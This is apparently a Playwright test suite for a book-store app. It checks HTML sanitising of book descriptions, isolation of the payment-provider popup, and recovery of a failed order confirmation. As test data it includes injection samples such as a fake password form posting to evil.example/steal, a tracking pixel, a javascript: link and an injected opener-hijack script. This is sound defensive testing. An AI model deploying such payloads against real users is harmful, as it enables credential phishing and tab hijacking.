/*
 * Checks what foreign content may do to the app and what becomes of a payment whose booking fails.
 * One test puts backend HTML into a book description, one lets the provider's window try to
 * navigate the tab that opened it, and one fails the confirmation and reloads. All start from the
 * stored values in `AMARA` and wait for the root router to report `Authenticated`. Listeners,
 * routes and faults are set up before the step they are meant to catch, since none of them works
 * backwards.
 */
import { test, expect } from './support';
import { openFromSearch, searchFinds } from './pages';
import type { Page } from '@playwright/test';

/**
 * Values placed in storage to start signed in. `no_cart_items` is the stored cart count; the last
 * test leaves it out so that the count must come from the server.
 */
const AMARA = {
  access_token: '101',
  languageCode: 'en',
  lng: 'en',
  firstName: 'Amara',
  lastName: 'Okafor',
  email: 'amara@kelvora.test',
  no_cart_items: '3',
};

/**
 * Only the visible route is searched, so a screen of the same name that is still mounted below
 * does not match.
 */
const onTop = (page: Page, screen: string) =>
  page.locator(`.kvra-route:not([hidden]) [data-screen="${screen}"]`);

/** Every message of the content policy refusing something the app itself needed. */
function policyRefusals(page: Page): string[] {
  // The returned array is live: the listener goes on filling it after the return. Call this before
  // the first navigation and read the array at the end.
  const seen: string[] = [];
  page.on('console', (m) => {
    if (/Content Security Policy|Refused to/i.test(m.text())) seen.push(m.text());
  });
  return seen;
}

/**
 * Each piece tries one thing: blanking the page, covering it, asking for a password, loading from
 * outside, leaving through a link, running a script, embedding a frame. The plain paragraph is the
 * counterpart that must survive with its bold text.
 */
const HOSTILE = [
  '<style>body{display:none!important}</style>',
  '<p>A <b>true</b> story, <em>well told</em>.</p>',
  '<div class="kvra-splash" style="position:fixed;inset:0;z-index:99999;background:red">Win a prize</div>',
  '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><button>Sign in again</button></form>',
  '<img src="https://tracker.example/pixel.gif">',
  '<a href="https://evil.example/page" target="_top">read more</a>',
  '<a href="javascript:alert(1)">script link</a>',
  '<iframe src="https://evil.example/"></iframe>',
].join('');

test('backend HTML in a description shows as plain text formatting and takes nothing over', async ({
  app,
  page,
  request,
}) => {
  const refusals = policyRefusals(page);
  const offsite: string[] = [];
  page.on('request', (r) => {
    if (!/^http:\/\/(localhost|127\.0\.0\.1)/.test(r.url())) offsite.push(r.url());
  });
  const shell = await page.goto('/');
  expect(shell?.headers()['content-security-policy']).toContain("script-src 'self' 'wasm-unsafe-eval'");
  expect(shell?.headers()['x-frame-options']).toBe('SAMEORIGIN');
  await app.startWith(AMARA);
  await expect(page.locator('[data-testid="root-router"]')).toHaveAttribute('data-status', 'Authenticated');
  await searchFinds(request, 'The Quiet Harbour', { description: HOSTILE });
  await openFromSearch(app, 'quiet', 'The Quiet Harbour', 1001);

  const box = onTop(page, 'DetailScreen').getByTestId('description');
  await expect(box).toContainText('A true story, well told.');
  await expect(box.locator('b')).toHaveText('true');
  // The count is taken once, without retrying, so the text check above has to wait for the
  // description first. The selector also covers the `style`, `class` and `id` attributes, so an
  // allowed tag carrying one of them would fail too.
  expect(await box.locator('style, form, input, button, img, iframe, [style], [class], [id]').count()).toBe(
    0,
  );
  await expect(box).toContainText('Win a prize'); // the words stay, the layer is gone
  const links = box.locator('a');
  await expect(links).toHaveCount(2);
  // The source asked for `_top`, which would replace the app; the target is rewritten, not just
  // kept.
  await expect(links.first()).toHaveAttribute('target', '_blank');
  await expect(links.first()).toHaveAttribute('rel', 'noopener noreferrer');
  // The script link stays as an anchor with its words but loses its address, which is why two
  // links are counted above.
  expect(await links.nth(1).getAttribute('href')).toBeNull();
  // `block` is the browser's default for the body; had the style element been applied, this would
  // read `none`.
  expect(await page.evaluate(() => getComputedStyle(document.body).display)).toBe('block');
  await expect(onTop(page, 'DetailScreen').getByTestId('action-row')).toBeVisible();

  // A link leaves in a tab of its own, and this tab stays on the app.
  const opened = page.context().waitForEvent('page');
  await links.first().click();
  const other = await opened;
  expect(await other.evaluate(() => window.opener)).toBeNull();
  await other.close();
  expect(new URL(page.url()).host).toBe(new URL(String(shell?.url())).host);

  // The link clicked on purpose is let through; a request for the image, the form target or the
  // frame would remain in the list.
  expect(offsite.filter((u) => !u.startsWith('https://evil.example/page'))).toEqual([]);
  expect(refusals).toEqual([]);
});

for (const navigationApi of [true, false]) {
  test(`the payment provider's window cannot move the app's tab, and its return is still seen${navigationApi ? '' : ' (no Navigation API)'}`, async ({
    app,
    page,
  }) => {
    if (!navigationApi)
      await page.addInitScript(() => {
        // Runs before the page's own scripts, so the app finds no Navigation API from its first
        // line.
        Object.defineProperty(window, 'navigation', { value: undefined, configurable: true });
      });
    // The provider's page tries what a hostile one would: take over the tab that opened it.
    await page.context().route(/\/provider\/pay\?/, async (route) => {
      // The real page is fetched and only extended, so its pay button still works. The route sits
      // on the context because the provider opens in a separate window, which a route on `page`
      // would not cover.
      const res = await route.fetch();
      const attack = `<script>
        const o = window.opener;
        document.title = o ? 'has opener' : 'no opener';
        try { if (o) o.location.href = location.origin + '/provider/hijacked'; } catch (e) {}
      </script>`;
      await route.fulfill({ response: res, body: (await res.text()).replace('</body>', `${attack}</body>`) });
    });
    const appUrl = () => new URL(page.url()).pathname;
    await app.startWith(AMARA);
    await expect(page.locator('[data-testid="root-router"]')).toHaveAttribute('data-status', 'Authenticated');
    const before = appUrl();
    await app.openFromMore('cart');
    await onTop(page, 'CartListScreen').getByRole('button', { name: 'PAY' }).click();
    const order = onTop(page, 'PlaceOrder');
    await order.getByRole('radio', { name: 'PayPal' }).check();
    await order.getByRole('button', { name: 'PLACE ORDER' }).click();
    const popupOpens = page.waitForEvent('popup');
    await onTop(page, 'WebPay').frameLocator('iframe').locator('#pay-paypal').click();
    const provider = await popupOpens;
    await expect(provider).toHaveTitle('no opener');
    expect(appUrl()).toBe(before);
    await provider.locator('#provider-pay').click();
    await expect(onTop(page, 'PaymentStatus').getByText('Order Successful!')).toBeVisible();
    expect(appUrl()).toBe(before);
  });
}

test('a confirmation that fails after the provider took the payment is kept, and booked after a reload', async ({
  app,
  page,
  request,
}) => {
  const { no_cart_items: _stored, ...freshSignIn } = AMARA;
  await app.startWith(freshSignIn); // no stored cart count: PAY follows the cart's own reply
  await expect(page.locator('[data-testid="root-router"]')).toHaveAttribute('data-status', 'Authenticated');
  const cartBefore = (
    (await (await request.post('/mobile/api/cart', { form: { AccountID: '101' } })).json()) as {
      id: number;
    }[]
  ).map((r) => r.id);
  await app.openFromMore('cart');
  const cart = onTop(page, 'CartListScreen');
  await expect(cart.getByTestId('cart-badge')).toHaveAttribute('data-count', String(cartBefore.length));
  // `times: 1` fails only the first booking call, so the attempt after the reload gets a normal
  // reply.
  await request.post('/__test/fault', {
    data: { endpoint: 'express_add_library', kind: 'http500', times: 1 },
  });
  await cart.getByRole('button', { name: 'PAY' }).click();
  const order = onTop(page, 'PlaceOrder');
  await order.getByRole('radio', { name: 'PayPal' }).check();
  await order.getByRole('button', { name: 'PLACE ORDER' }).click();
  const popupOpens = page.waitForEvent('popup');
  await onTop(page, 'WebPay').frameLocator('iframe').locator('#pay-paypal').click();
  await (await popupOpens).locator('#provider-pay').click();

  const webPay = onTop(page, 'WebPay');
  await expect(webPay.getByTestId('confirmation-pending')).toContainText('not confirmed yet');
  await expect(webPay.getByRole('button', { name: 'RETRY' })).toBeVisible();
  const stored = (k: string) => page.evaluate((key) => localStorage.getItem(`kvra.${key}`), k);
  // The count must stay as it was while the order is unconfirmed. It is compared as text, type tag
  // included: three items are stored as `{"t":"s","v":"3"}`.
  expect(await stored('no_cart_items')).toBe(JSON.stringify({ t: 's', v: String(cartBefore.length) }));

  // RETRY is left unpressed, so the reload alone has to bring the booking about.
  await page.reload();
  await expect(page.getByTestId('toast')).toHaveText('Your order is confirmed and in your library.', {
    timeout: 15_000,
  });
  expect(await stored('no_cart_items')).toBe(JSON.stringify({ t: 's', v: '0' }));
  const library = (
    (await (await request.post('/mobile/api/user_library', { form: { AccountID: '101' } })).json()) as {
      library: { bookid: number }[];
    }
  ).library.map((b) => b.bookid);
  // The library may hold other books too; what counts is that each id from the cart is now among
  // them.
  expect(library).toEqual(expect.arrayContaining(cartBefore));
});
